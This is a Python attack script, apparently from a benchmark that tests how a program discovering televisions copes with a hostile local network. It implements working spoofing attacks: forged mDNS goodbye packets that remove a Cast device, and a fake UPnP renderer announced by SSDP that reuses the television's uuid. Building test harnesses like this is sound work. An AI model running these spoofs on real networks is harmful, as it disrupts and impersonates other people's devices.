#!/usr/bin/env python3
"""Attacks on the identity of the television being played to, for the
hostile-LAN benchmark; run inside the benchmark's attacker namespace. Each
attack runs until --lifetime seconds have passed or the process is ended.

  goodbye     every 5 s, from port 5353 of each address, one mDNS response to
              --target port 5353 whose one answer is the PTR of the service
              type naming --instance with TTL 0: the instance's goodbye, as
              any host on the link can send it
  uuidrecord  the first address serves a plain UPnP media renderer whose UDN
              is --uuid and whose name is --name, and announces it by SSDP
              every 5 s: a record of another protocol, from another host,
              that repeats the television's uuid

A line "ready" comes once the attack has begun."""

import argparse
import socket
import socketserver
import struct
import threading
import time

SSDP = ("239.255.255.250", 1900)
SERVICE_TYPE = "_googlecast._tcp.local"


def dns_name(name):
    encoded = b""
    for label in name.split("."):
        data = label.encode()
        encoded += bytes([len(data)]) + data
    return encoded + b"\0"


def goodbye_datagram(instance):
    """A response (flags 0x8400) with one answer: PTR service type -> instance, TTL 0."""
    header = struct.pack("!HHHHHH", 0, 0x8400, 0, 1, 0, 0)
    owner = dns_name(SERVICE_TYPE)
    # The instance's name ends with the service type: a pointer to the owner name at offset 12.
    target = bytes([len(instance.encode())]) + instance.encode() + struct.pack("!H", 0xC000 | 12)
    answer = owner + struct.pack("!HHIH", 12, 1, 0, len(target)) + target
    return header + answer


def goodbye_attack(args, deadline):
    host = args.target.rsplit(":", 1)[0]
    datagram = goodbye_datagram(args.instance)
    sockets = []
    for address in args.address:
        sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
        sock.setsockopt(socket.IPPROTO_IP, socket.IP_TTL, 255)
        sock.bind((address, 5353))
        sockets.append(sock)
    print("ready %d bytes" % len(datagram), flush=True)
    while time.time() < deadline:
        for sock in sockets:
            try:
                sock.sendto(datagram, (host, 5353))
            except OSError:
                pass
        time.sleep(min(5, max(0, deadline - time.time())))


def renderer_description(uuid, name):
    services = "".join(
        "<service><serviceType>urn:schemas-upnp-org:service:%s:1</serviceType>"
        "<serviceId>urn:upnp-org:serviceId:%s</serviceId><SCPDURL>/scpd/%s.xml</SCPDURL>"
        "<controlURL>/control/%s</controlURL><eventSubURL>/event/%s</eventSubURL></service>"
        % (kind, kind, kind, kind, kind)
        for kind in ("AVTransport", "ConnectionManager", "RenderingControl"))
    return ('<?xml version="1.0"?><root xmlns="urn:schemas-upnp-org:device-1-0"><device>'
            "<deviceType>urn:schemas-upnp-org:device:MediaRenderer:1</deviceType>"
            "<friendlyName>%s</friendlyName><manufacturer>Look-alike</manufacturer>"
            "<modelName>Renderer</modelName><UDN>uuid:%s</UDN><serviceList>%s</serviceList>"
            "</device></root>" % (name, uuid, services))


SCPD = ('<?xml version="1.0"?><scpd xmlns="urn:schemas-upnp-org:service-1-0"><serviceStateTable>'
        "<stateVariable><name>Volume</name><dataType>ui2</dataType></stateVariable>"
        "</serviceStateTable></scpd>")


class Handler(socketserver.StreamRequestHandler):
    def handle(self):
        request_line = self.rfile.readline(4096).decode("latin-1").split()
        while self.rfile.readline(4096) not in (b"\r\n", b"\n", b""):
            pass
        path = request_line[1] if len(request_line) > 1 else ""
        body = None
        if path == "/description.xml":
            body = self.server.description
        elif path.startswith("/scpd/"):
            body = SCPD
        status = "200 OK" if body is not None else "404 Not Found"
        body = (body or "").encode()
        head = ("HTTP/1.1 %s\r\nContent-Type: text/xml\r\nContent-Length: %d\r\nConnection: close\r\n\r\n"
                % (status, len(body))).encode()
        try:
            self.wfile.write(head + body)
        except OSError:
            pass


class Server(socketserver.ThreadingTCPServer):
    daemon_threads = True
    allow_reuse_address = True


def uuidrecord_attack(args, deadline):
    address = args.address[0]
    server = Server((address, 0), Handler)
    server.description = renderer_description(args.uuid, args.name)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    location = "http://%s:%d/description.xml" % (address, server.server_address[1])
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(address))
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 2)
    sock.bind((address, 0))
    print("ready", flush=True)
    while time.time() < deadline:
        for nt in ("upnp:rootdevice", "urn:schemas-upnp-org:device:MediaRenderer:1"):
            message = ("NOTIFY * HTTP/1.1\r\nHOST: 239.255.255.250:1900\r\nCACHE-CONTROL: max-age=1800\r\n"
                       "LOCATION: %s\r\nNT: %s\r\nNTS: ssdp:alive\r\nSERVER: Linux UPnP/1.0 Look-alike/1\r\n"
                       "USN: uuid:%s::%s\r\n\r\n" % (location, nt, args.uuid, nt))
            try:
                sock.sendto(message.encode(), SSDP)
            except OSError:
                pass
        time.sleep(min(5, max(0, deadline - time.time())))


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("mode", choices=["goodbye", "uuidrecord"])
    parser.add_argument("--address", required=True, action="append", help="a source address (repeatable)")
    parser.add_argument("--target", default="", help="host:port of the program (goodbye)")
    parser.add_argument("--instance", default="", help="the Cast instance name said goodbye for")
    parser.add_argument("--uuid", default="", help="the uuid the UPnP record repeats")
    parser.add_argument("--name", default="Look-alike", help="the UPnP record's friendly name")
    parser.add_argument("--lifetime", type=float, default=60)
    args = parser.parse_args()
    deadline = time.time() + args.lifetime
    if args.mode == "goodbye":
        goodbye_attack(args, deadline)
    else:
        uuidrecord_attack(args, deadline)


if __name__ == "__main__":
    main()
